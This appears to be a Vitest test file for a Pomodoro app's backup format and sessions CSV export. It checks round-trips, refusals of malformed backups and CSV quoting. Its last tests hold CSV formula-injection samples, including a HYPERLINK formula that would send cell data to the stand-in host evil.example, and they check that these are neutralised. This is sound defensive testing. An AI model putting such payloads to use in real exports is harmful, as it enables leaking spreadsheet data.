import { describe, expect, it } from 'vitest';
import { DELETED, decodeFrames } from '../../boxstore/frame';
import type { BoxKey } from '../../boxstore/types';
import { PomodoroSession } from '../../models/pomodoro-session';
import { PomodoroType } from '../../models/pomodoro-type';
import { recordTypes } from '../../models/record-adapters';
import { Task } from '../../models/task';
import { TaskCategory } from '../../models/task-category';
import {
  BACKUP_BOXES,
  type BackupBox,
  BackupError,
  backupText,
  checkBackup,
  valueJson,
} from './backup-format';
import type { Json } from './box-json';
import { csvText, sessionsCsv } from './sessions-csv';

const types = recordTypes();
/**
 * A text without a zone is read as local time and one ending in Z as UTC. The records use local
 * times, so the clock times in the CSV match in whatever zone the tests run.
 */
const at = (text: string) => new Date(text);

/**
 * The comma, quotes and line break in the title force CSV quoting. The category id matches the one
 * built in the CSV test, not the sample box's 'cat-1'.
 */
const task = new Task({
  id: 'task-1',
  title: 'Write, "quote"\nand more',
  categoryId: 'work',
  createdAt: at('2026-12-01T08:00:00'),
});
const session = new PomodoroSession({
  id: 'session-1',
  type: PomodoroType.focus,
  taskId: 'task-1',
  startTime: at('2026-12-19T09:00:00'),
  endTime: at('2026-12-19T09:25:00'),
  durationInMinutes: 25,
  isCompleted: true,
});
/**
 * The check accepts a category only as a Map with text keys, so the plain object from toJson is
 * converted first.
 */
const category = new Map<string, unknown>(
  Object.entries(
    new TaskCategory({ id: 'cat-1', name: 'Öffentlich, 公開', color: 1, icon: 2 }).toJson(),
  ),
);

/**
 * The settings mix value forms on purpose: 25 is written as a bare integer, while 0.5 becomes
 * {"double":0.5}.
 */
function sampleValues(): Record<BackupBox, [BoxKey, unknown][]> {
  return {
    tasks: [['task-1', task]],
    pomodoro_sessions: [['session-1', session]],
    settings: [
      ['focus_duration', 25],
      ['language', 'ar'],
      ['scheduled_notifications', ['1001']],
      ['weight', 0.5],
    ],
    categories: [['cat-1', category]],
  };
}

function sample(): Record<BackupBox, [BoxKey, Json][]> {
  const values = sampleValues();
  return Object.fromEntries(
    BACKUP_BOXES.map((name) => [name, values[name].map(([k, v]) => [k, valueJson(v, types)])]),
  ) as Record<BackupBox, [BoxKey, Json][]>;
}

/** A box's file decoded back into [key, value JSON], as a dump would show it. */
function dumpOf(file: Uint8Array): [BoxKey, Json][] {
  const out: [BoxKey, Json][] = [];
  decodeFrames(file, types, (_o, _l, key, value) => {
    if (value !== DELETED) out.push([key, valueJson(value, types)]);
  });
  return out;
}

/**
 * Returns the refusal so that tests can inspect its fields. Other errors pass through, and an
 * accepted text fails the test.
 */
function refusal(text: string): BackupError {
  try {
    checkBackup(text, types);
  } catch (error) {
    if (error instanceof BackupError) return error;
    throw error;
  }
  throw new Error('accepted');
}

describe('backups', () => {
  it('give back every entry of every box as the store would read it', () => {
    const boxes = sample();
    const text = backupText(boxes, at('2026-12-19T10:00:00Z'), '0.1.0-beta+1');
    const checked = checkBackup(text, types);
    expect(checked.exportedAt?.toISOString()).toBe('2026-12-19T10:00:00.000Z');
    expect(checked.app).toBe('0.1.0-beta+1');
    expect(checked.counts).toEqual({ tasks: 1, pomodoro_sessions: 1, settings: 4, categories: 1 });
    for (const name of BACKUP_BOXES) {
      // The name is compared along with the entries so that a failure shows which box differs.
      expect([name, dumpOf(checked.files.get(name) as Uint8Array)]).toEqual([name, boxes[name]]);
    }
    // A backup of the checked files is the same text again.
    const again = Object.fromEntries(
      BACKUP_BOXES.map((name) => {
        const entries: [BoxKey, Json][] = [];
        decodeFrames(checked.files.get(name) as Uint8Array, types, (_o, _l, key, value) => {
          entries.push([key, valueJson(value, types)]);
        });
        return [name, entries];
      }),
    ) as Record<BackupBox, [BoxKey, Json][]>;
    // Equal text covers the header, the box order, the entry order and every value at once.
    expect(backupText(again, at('2026-12-19T10:00:00Z'), '0.1.0-beta+1')).toBe(text);
  });

  it('list one entry a line, as the dump does', () => {
    const text = backupText(sample(), at('2026-12-19T10:00:00Z'), 'v');
    expect(text.split('\n')).toContain('{"key": "focus_duration", "value": 25},');
    // This is the last setting, so no comma follows it, unlike the line above.
    expect(text.split('\n')).toContain('{"key": "weight", "value": {"double":0.5}}');
  });

  const good = backupText(sample(), at('2026-12-19T10:00:00Z'), 'v');
  const empty = { tasks: [], pomodoro_sessions: [], settings: [], categories: [] };
  const withBox = (name: string, entries: unknown) =>
    JSON.stringify({ format: 'mintaro-backup', version: 1, boxes: { ...empty, [name]: entries } });
  /** The good backup without one of its boxes (a partial or hand-edited file). */
  const without = (name: BackupBox) => {
    const json = JSON.parse(good) as { boxes: Record<string, unknown> };
    delete json.boxes[name];
    return JSON.stringify(json);
  };

  it.each([
    ['not JSON', 'hello', 'notJson'],
    ['a truncated backup', good.slice(0, good.length / 2), 'incomplete'],
    ['another format', JSON.stringify({ format: 'other', version: 1, boxes: {} }), 'notBackup'],
    ['JSON that is no object', '[1, 2]', 'notBackup'],
    [
      'a newer version',
      JSON.stringify({ format: 'mintaro-backup', version: 2, boxes: {} }),
      'newerVersion',
    ],
    [
      'a version that is no number',
      JSON.stringify({ format: 'mintaro-backup', version: '1', boxes: {} }),
      'notBackup',
    ],
    ['an unknown box', withBox('photos', []), 'notBackup'],
    ['a backup without its categories', without('categories'), 'notBackup'],
    ['a backup without its sessions', without('pomodoro_sessions'), 'notBackup'],
    ['a box that is no list', withBox('tasks', {}), 'notBackup'],
    [
      'a session in the tasks box',
      withBox('tasks', [{ key: 's', value: valueJson(session, types) }]),
      'badEntry',
    ],
    [
      'a text in the sessions box',
      withBox('pomodoro_sessions', [{ key: 's', value: 'x' }]),
      'badEntry',
    ],
    [
      'a category that is no category',
      withBox('categories', [{ key: 'c', value: { map: [['name', 3]] } }]),
      'badEntry',
    ],
    [
      'a key twice',
      withBox('settings', [
        { key: 'a', value: 1 },
        { key: 'a', value: 2 },
      ]),
      'badEntry',
    ],
    ['a key that is no key', withBox('settings', [{ key: true, value: 1 }]), 'badEntry'],
    ['an unknown value form', withBox('settings', [{ key: 'a', value: { photo: 1 } }]), 'badEntry'],
    ['an entry without a value', withBox('settings', [{ key: 'a' }]), 'badEntry'],
    [
      'a record that does not decode',
      withBox('tasks', [{ key: 't', value: { Task: { title: 5 } } }]),
      'badEntry',
    ],
  ])('refuse %s', (_, text, problem) => {
    expect(refusal(text).problem).toBe(problem);
  });

  /** The JSON form of `task` with one field changed, as another program could write it. */
  const taskWith = (field: string, value: Json, key: BoxKey = 'task-1') => {
    const json = valueJson(task, types) as { Task: Record<string, Json> };
    return { key, value: { Task: { ...json.Task, [field]: value } } };
  };
  const sessionWith = (field: string, value: Json, key: BoxKey = 'session-1') => {
    const json = valueJson(session, types) as { PomodoroSession: Record<string, Json> };
    return { key, value: { PomodoroSession: { ...json.PomodoroSession, [field]: value } } };
  };

  it.each([
    ['tasks', taskWith('createdAt', { date: 1e300, utc: false }), 'createdAt'],
    ['tasks', taskWith('createdAt', { date: 8640000000000001, utc: false }), 'createdAt'],
    ['tasks', taskWith('createdAt', { date: 'NaN', utc: false }), 'createdAt'],
    ['tasks', taskWith('completedAt', { date: -1e20, utc: false }), 'completedAt'],
    ['tasks', taskWith('reminderTime', { date: 'NaN', utc: false }), 'reminderTime'],
    ['tasks', taskWith('reminderTime', { date: 1e300, legacy: true }), 'reminderTime'],
    ['pomodoro_sessions', sessionWith('startTime', { date: 1e300, utc: false }), 'startTime'],
    ['pomodoro_sessions', sessionWith('endTime', { date: -8.7e15, utc: false }), 'endTime'],
  ])('refuse an impossible date in %s, naming the entry and the field', (box, entry, field) => {
    const error = refusal(withBox(box, [entry]));
    expect([error.problem, error.box, error.entry, error.field]).toEqual([
      'badEntry',
      box,
      1,
      field,
    ]);
    expect(error.message).toMatch(new RegExp(`^Entry 1 of "${box}": the \\w+'s ${field} is not`));
  });

  it('take the latest and the earliest dates a Date can hold', () => {
    const latest = taskWith('createdAt', { date: 8.64e15, utc: false });
    const earliest = taskWith('createdAt', { date: -8.64e15, utc: true }, 'task-2');
    earliest.value.Task.id = 'task-2';
    expect(checkBackup(withBox('tasks', [latest, earliest]), types).counts.tasks).toBe(2);
  });

  it.each([
    ['tasks', taskWith('id', 'id-b', 'key-a'), /the key "key-a" is not the record's id "id-b"/],
    ['tasks', taskWith('id', null, 'key-a'), /the key "key-a" is not the record's id/],
    ['tasks', taskWith('id', 'task-1', 7), /the key 7 is not the record's id "task-1"/],
    ['pomodoro_sessions', sessionWith('id', 'id-b', 'key-a'), /the key "key-a" is not/],
    [
      'categories',
      { key: 'key-a', value: valueJson(category, types) },
      /the key "key-a" is not the record's id "cat-1"/,
    ],
  ])('refuse an entry of %s whose key is not its id', (box, entry, message) => {
    const error = refusal(withBox(box, [entry]));
    expect([error.problem, error.box, error.entry]).toEqual(['badEntry', box, 1]);
    expect(error.message).toMatch(message);
  });

  it("leave out the device's own settings, and drop them from a backup that holds them", () => {
    const boxes = sample();
    const device: [BoxKey, Json][] = [
      ['timer_state', valueJson(new Map<string, unknown>([['totalDuration', 1500]]), types)],
      ['session_day_count', valueJson(new Map<string, unknown>([['count', 3]]), types)],
      ['is_first_time', false],
      ['notification_permission_declined', true],
      ['exact_alarm_permission_asked', true],
      ['battery_optimization_asked', true],
    ];
    const withDevice = { ...boxes, settings: [...boxes.settings, ...device] };
    const text = backupText(withDevice, at('2026-12-19T10:00:00Z'), 'v');
    expect(text).toBe(backupText(boxes, at('2026-12-19T10:00:00Z'), 'v'));
    // An older backup still carries them: it imports without them, and this device's own take
    // their place.
    const older = JSON.parse(text) as { boxes: { settings: { key: string; value: Json }[] } };
    older.boxes.settings.push(...device.map(([key, value]) => ({ key: String(key), value })));
    const checked = checkBackup(JSON.stringify(older), types, [['is_first_time', false]]);
    expect(checked.counts.settings).toBe(boxes.settings.length);
    expect(dumpOf(checked.files.get('settings') as Uint8Array)).toEqual([
      ...boxes.settings,
      ['is_first_time', false],
    ]);
  });

  it('name the box and the place of a bad entry', () => {
    const error = refusal(
      withBox('settings', [
        { key: 'a', value: 1 },
        { key: 'b', value: { photo: 1 } },
      ]),
    );
    // Places count from 1, so the bad entry at index 1 is reported as 2.
    expect([error.box, error.entry]).toEqual(['settings', 2]);
    expect(error.message).toMatch(/^Entry 2 of "settings": /);
  });
});

describe('sessionsCsv', () => {
  it('writes a header and one quoted-where-needed row per session, CRLF, with a BOM', () => {
    const running = new PomodoroSession({
      id: 'session-0',
      type: PomodoroType.shortBreak,
      startTime: at('2026-12-18T23:59:05'),
      durationInMinutes: 5,
    });
    const work = new TaskCategory({ id: 'work', name: 'Work, "deep"', color: 1, icon: 2 });
    const csv = sessionsCsv([session, running], [task], [work]);
    expect(csv).toBe(
      '\uFEFFstart,end,type,status,duration,planned,task,category\r\n' +
        '2026-12-18 23:59:05,,shortBreak,unfinished,,5,,\r\n' +
        '2026-12-19 09:00:00,2026-12-19 09:25:00,focus,completed,25,25,"Write, ""quote""\nand more","Work, ""deep"""\r\n',
    );
  });

  it.each([
    // A run that ran out ends on its length, or a tick short of it.
    ['ran out', '2026-12-19T09:25:00', 'completed', '25'],
    ['ran out a fraction of a second early', '2026-12-19T09:24:59.950', 'completed', '25'],
    ['ran out after a pause', '2026-12-19T09:40:00', 'completed', '40'],
    ['was skipped after three and a half minutes', '2026-12-19T09:03:30', 'skipped', '3.5'],
    ['was skipped a second before its end', '2026-12-19T09:24:59', 'skipped', '25'],
    ['was skipped at once', '2026-12-19T09:00:00', 'skipped', '0'],
  ])('gives the minutes it ran and its planned length for a run that %s', (_, end, status, ran) => {
    const run = new PomodoroSession({
      type: PomodoroType.focus,
      startTime: at('2026-12-19T09:00:00'),
      endTime: at(end),
      durationInMinutes: 25,
      isCompleted: true,
    });
    const row = sessionsCsv([run], [], []).split('\r\n')[1]?.split(',');
    expect(row?.slice(3, 6)).toEqual([status, ran, '25']);
  });

  it.each([
    ['=1+1', "'=1+1"],
    ['=HYPERLINK("http://evil.example/?"&A1,"x")', `'=HYPERLINK("http://evil.example/?"&A1,"x")`],
    ['+SUM(1,2)', "'+SUM(1,2)"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1)', "'@SUM(A1)"],
    ['\tcmd', "'\tcmd"],
    ['\rcmd', "'\rcmd"],
    ['a=b+c-d@e', 'a=b+c-d@e'],
    [' =1', ' =1'],
    ["'quoted", "'quoted"],
    ['', ''],
  ])('writes the name %j as %j, so that a spreadsheet does not run it', (name, cell) => {
    expect(csvText(name)).toBe(cell);
  });

  it('neutralises formula titles and category names in the rows, then quotes them', () => {
    const formula = new Task({
      id: 'task-1',
      title: '=HYPERLINK("http://evil.example/?"&A1,"x")',
      categoryId: 'cat',
      createdAt: at('2026-12-19T08:00:00'),
    });
    const category = new TaskCategory({ id: 'cat', name: '@cat', color: 1, icon: 2 });
    const row = sessionsCsv([session], [formula], [category]).split('\r\n')[1];
    expect(row).toBe(
      `2026-12-19 09:00:00,2026-12-19 09:25:00,focus,completed,25,25,"'=HYPERLINK(""http://evil.example/?""&A1,""x"")",'@cat`,
    );
  });
});
